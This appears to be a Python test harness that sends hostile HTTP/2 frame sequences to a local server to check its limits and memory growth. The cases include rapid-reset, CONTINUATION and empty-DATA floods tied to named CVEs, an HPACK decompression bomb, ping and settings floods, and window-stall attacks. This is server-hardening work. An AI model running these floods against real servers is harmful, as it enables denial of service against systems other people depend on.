#!/usr/bin/python3
"""Hostile HTTP/2 clients against a server, one case at a time, frames written with hyperframe
and hpack (python3-h2's pieces) so that a case says exactly what goes on the wire.

    h2_hostile.py --port PORT --pid PID CASE

Prints one line: "CASE OUTCOME seconds=S rss_growth_mb=M" where OUTCOME says how the server
ended it (goaway:CODE, reset:CODE, status:NNN, closed, ...). Exits 0 when the case ran to an
end the server chose (or the script's own bound), 2 on a usage error.
"""

import socket
import ssl
import struct
import sys
import time

from hpack import Encoder, Decoder
from hyperframe.frame import (ContinuationFrame, DataFrame, Frame, GoAwayFrame, HeadersFrame,
                              PingFrame, RstStreamFrame, SettingsFrame, WindowUpdateFrame)

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
WAIT = 8.0  # the longest any case waits for the server's verdict


def rss_peak_mb(pid):
    with open("/proc/%d/status" % pid) as status:
        for line in status:
            if line.startswith("VmHWM:"):
                return int(line.split()[1]) / 1024.0
    return 0.0


class Client:
    def __init__(self, port, settings=None, receive_buffer=None):
        context = ssl.create_default_context()
        context.check_hostname = False
        context.verify_mode = ssl.CERT_NONE
        context.set_alpn_protocols(["h2"])
        raw = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        if receive_buffer:
            raw.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, receive_buffer)
        raw.settimeout(WAIT)
        raw.connect(("127.0.0.1", port))
        raw.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
        self.sock = context.wrap_socket(raw, server_hostname="localhost")
        assert self.sock.selected_alpn_protocol() == "h2", self.sock.selected_alpn_protocol()
        self.encoder = Encoder()
        self.decoder = Decoder()
        self.buffer = b""
        self.closed = False
        self.sent_ok = True
        self.credit = {0: 65535, 1: 65535}  # what the server lets us send: connection, stream 1
        frame = SettingsFrame(0)
        frame.settings = settings or {}
        self.send(PREFACE + frame.serialize())

    def send(self, data):
        try:
            self.sock.sendall(data)
            return True
        except (OSError, ssl.SSLError):
            self.sent_ok = False
            return False

    def flood(self, bursts, acknowledge=True):
        """Sends each burst while the server takes them, looking for its verdict in between."""
        for burst in bursts:
            verdict = self.verdict(wait=0.0005, acknowledge=acknowledge)
            if verdict != "nothing" or not self.send(burst):
                return verdict if verdict != "nothing" else self.verdict(acknowledge=acknowledge)
        return self.verdict(acknowledge=acknowledge)

    def headers(self, stream, method="GET", path="/", extra=(), end_stream=True):
        fields = [(":method", method), (":scheme", "https"), (":authority", "localhost"),
                  (":path", path)] + list(extra)
        frame = HeadersFrame(stream)
        frame.data = self.encoder.encode(fields)
        frame.flags.add("END_HEADERS")
        if end_stream:
            frame.flags.add("END_STREAM")
        return frame.serialize()

    def read_frame(self, deadline):
        """The next frame, or None once the connection closed or the deadline passed."""
        while True:
            if len(self.buffer) >= 9:
                length = int.from_bytes(self.buffer[:3], "big")
                if len(self.buffer) >= 9 + length:
                    frame, length = Frame.parse_frame_header(memoryview(self.buffer[:9]))
                    frame.parse_body(memoryview(self.buffer[9:9 + length]))
                    self.buffer = self.buffer[9 + length:]
                    return frame
            left = deadline - time.monotonic()
            if left <= 0 or self.closed:
                return None
            self.sock.settimeout(left)
            try:
                data = self.sock.recv(65536)
            except socket.timeout:
                return None
            except (OSError, ssl.SSLError):
                data = b""
            if not data:
                self.closed = True
                return None
            self.buffer += data

    def verdict(self, stream=None, wait=WAIT, acknowledge=True, window=False):
        """Reads until the server ends the connection, resets or answers `stream` (or, with
        `window`, opens a window: "window")."""
        deadline = time.monotonic() + wait
        while True:
            frame = self.read_frame(deadline)
            if frame is None:
                return "closed" if self.closed else "nothing"
            if isinstance(frame, GoAwayFrame):
                return "goaway:%d" % frame.error_code
            if isinstance(frame, SettingsFrame) and "ACK" not in frame.flags and acknowledge:
                ack = SettingsFrame(0)
                ack.flags.add("ACK")
                self.send(ack.serialize())
            if isinstance(frame, WindowUpdateFrame) and frame.stream_id in self.credit:
                self.credit[frame.stream_id] += frame.window_increment
                if window:
                    return "window"
            if stream is not None and frame.stream_id == stream or stream == "any" and frame.stream_id:
                if isinstance(frame, RstStreamFrame):
                    return "reset:%d" % frame.error_code
                if isinstance(frame, HeadersFrame):
                    fields = dict(self.decoder.decode(frame.data))
                    return "status:%s" % fields.get(":status", fields.get(b":status"))


def settings_ack():
    frame = SettingsFrame(0)
    frame.flags.add("ACK")
    return frame.serialize()


# Each case returns the outcome it saw.

def rapid_reset(port):
    """Streams opened and reset at once, for an entry point each (CVE-2023-44487)."""
    client = Client(port)

    def bursts():
        for batch in range(100):
            data = b""
            for i in range(100):
                stream = 1 + 2 * (batch * 100 + i)
                data += client.headers(stream, path="/prg/hello")
                reset = RstStreamFrame(stream)
                reset.error_code = 8  # CANCEL
                data += reset.serialize()
            yield data
    return client.flood(bursts())


def continuation_flood(port):
    """A header block that never ends (CVE-2024-27316)."""
    client = Client(port)
    first = HeadersFrame(1)
    first.data = client.encoder.encode([(":method", "GET"), (":scheme", "https"),
                                        (":authority", "localhost"), (":path", "/")])
    client.send(first.serialize())
    piece = ContinuationFrame(1)
    piece.data = b"\x00\x05x-pad\x7f\x81\x7f" + b"a" * 16000  # literal fields, cut mid-value
    return client.flood(piece.serialize() for _ in range(2000))


def hpack_bomb(port):
    """One 4 KB field in the dynamic table, then a block of references to it: a few KB of frames
    that decode to hundreds of MB."""
    client = Client(port)
    # A literal with incremental indexing: name "x-a", a value of 4000 bytes (its length is
    # 127 and then 3873 in 7-bit groups: 0xa1 0x1e).
    literal = b"\x40\x03x-a" + b"\x7f\xa1\x1e" + b"b" * 4000
    block = client.encoder.encode([(":method", "GET"), (":scheme", "https"),
                                   (":authority", "localhost"), (":path", "/")])
    block += literal + b"\xbe" * 16000  # index 62: the newest dynamic entry
    first = HeadersFrame(1)
    first.data = block[:16000]
    first.flags.add("END_STREAM")
    data = first.serialize()
    rest = block[16000:]
    while rest:
        piece = ContinuationFrame(1)
        piece.data = rest[:16000]
        rest = rest[16000:]
        if not rest:
            piece.flags.add("END_HEADERS")
        data += piece.serialize()
    client.send(data)
    return client.verdict(stream=1)


def large_header_list(port):
    """A header list past the limit, in ordinary fields."""
    client = Client(port)
    extra = [("x-field-%d" % i, "v" * 1000) for i in range(40)]
    block = client.headers(1, extra=extra)[9:]  # the HPACK block of a HEADERS frame
    first = HeadersFrame(1)
    first.data = block[:16000]
    first.flags.add("END_STREAM")
    piece = ContinuationFrame(1)
    piece.data = block[16000:]
    piece.flags.add("END_HEADERS")
    client.send(first.serialize() + piece.serialize())
    return client.verdict(stream=1)


def large_body_declared(port):
    """A body whose announced length is past the limit."""
    client = Client(port)
    client.send(client.headers(1, method="POST", path="/prg/hello",
                               extra=[("content-length", str(64 * 1024 * 1024))], end_stream=False))
    return client.verdict(stream=1)


def large_body_streamed(port):
    """A body without a length that goes past the limit."""
    client = Client(port)
    client.send(client.headers(1, method="POST", path="/prg/hello", end_stream=False))
    data = DataFrame(1)
    data.data = b"a" * 16384
    sent = 0
    while sent < 2 * 1024 * 1024:  # past the 1 MB limit, within the windows the server opens
        burst = b""
        while min(client.credit.values()) >= 16384:
            burst += data.serialize()
            client.credit = {key: value - 16384 for key, value in client.credit.items()}
            sent += 16384
        client.send(burst)
        verdict = client.verdict(stream=1, window=True)
        if verdict != "window":
            return verdict
    return client.verdict(stream=1)


def many_bodies(port):
    """Bodies each within the limit, together far past what one connection may have held."""
    client = Client(port)
    streams = [1 + 2 * i for i in range(12)]
    client.send(b"".join(client.headers(stream, method="POST", path="/prg/hello", end_stream=False)
                         for stream in streams))
    client.credit.update({stream: 65535 for stream in streams})
    sent = dict.fromkeys(streams, 0)
    while True:
        burst = b""
        for stream in streams:
            while sent[stream] < 1000 * 1000 and min(client.credit[0], client.credit[stream]) >= 16384:
                data = DataFrame(stream)
                data.data = b"a" * 16384
                burst += data.serialize()
                sent[stream] += 16384
                client.credit[0] -= 16384
                client.credit[stream] -= 16384
        if burst:
            client.send(burst)
        verdict = client.verdict(stream="any", window=True)
        if verdict != "window":
            return verdict


def ping_flood(port):
    """PINGs, never an answer read."""
    client = Client(port)
    ping = PingFrame(0)
    ping.opaque_data = b"12345678"
    return client.flood(ping.serialize() * 1000 for _ in range(200))


def settings_flood(port):
    client = Client(port)
    frame = SettingsFrame(0)
    frame.settings = {4: 65535}
    return client.flood((frame.serialize() * 1000 for _ in range(200)), acknowledge=False)


def empty_data_flood(port):
    """Empty DATA frames on an open stream (CVE-2019-9518)."""
    client = Client(port)
    client.send(client.headers(1, method="POST", path="/prg/hello", end_stream=False))
    return client.flood(DataFrame(1).serialize() * 1000 for _ in range(200))


def zero_window(port):
    """A file asked for with every window closed, never opened."""
    client = Client(port, settings={4: 0})
    client.send(client.headers(1, path="/big.bin"))
    start = client.verdict(stream=1)
    if not start.startswith("status:"):
        return start
    return client.verdict(stream=1)


def unread_socket(port):
    """A large file asked for with every window open, and the socket never read."""
    client = Client(port, settings={4: 2 ** 31 - 1}, receive_buffer=4096)
    window = WindowUpdateFrame(0)
    window.window_increment = 2 ** 31 - 1 - 65535
    client.send(client.headers(1, path="/huge.bin") + window.serialize())
    time.sleep(3)  # the server's writes stall meanwhile
    deadline = time.monotonic() + WAIT
    while client.read_frame(deadline) is not None:
        pass  # what the server sent before it gave up
    return "closed" if client.closed else "open"


def unfinished_stream(port):
    """A request whose body never comes."""
    client = Client(port)
    client.send(client.headers(1, method="POST", path="/prg/hello", end_stream=False))
    return client.verdict(stream=1)


def too_many_streams(port):
    """More unfinished requests at once than the server allows: the one past them is refused."""
    client = Client(port)
    data = b""
    for i in range(101):
        data += client.headers(1 + 2 * i, method="POST", path="/prg/hello", end_stream=False)
    client.send(data)
    return client.verdict(stream=201)


def idle(port):
    """A connection that asks for nothing."""
    client = Client(port)
    return client.verdict()


CASES = {f.__name__: f for f in [rapid_reset, continuation_flood, hpack_bomb, large_header_list,
                                 large_body_declared, large_body_streamed, many_bodies, ping_flood, settings_flood,
                                 empty_data_flood, zero_window, unread_socket, unfinished_stream, too_many_streams,
                                 idle]}


def main():
    args = sys.argv[1:]
    try:
        port = int(args[args.index("--port") + 1])
        pid = int(args[args.index("--pid") + 1])
        case = args[-1]
        run = CASES[case]
    except (ValueError, IndexError, KeyError):
        print(__doc__, file=sys.stderr)
        print("cases: " + " ".join(CASES), file=sys.stderr)
        return 2
    before = rss_peak_mb(pid)
    start = time.monotonic()
    outcome = run(port)
    taken = time.monotonic() - start
    print("%s %s seconds=%.2f rss_growth_mb=%.1f" % (case, outcome, taken, rss_peak_mb(pid) - before))
    return 0


if __name__ == "__main__":
    sys.exit(main())
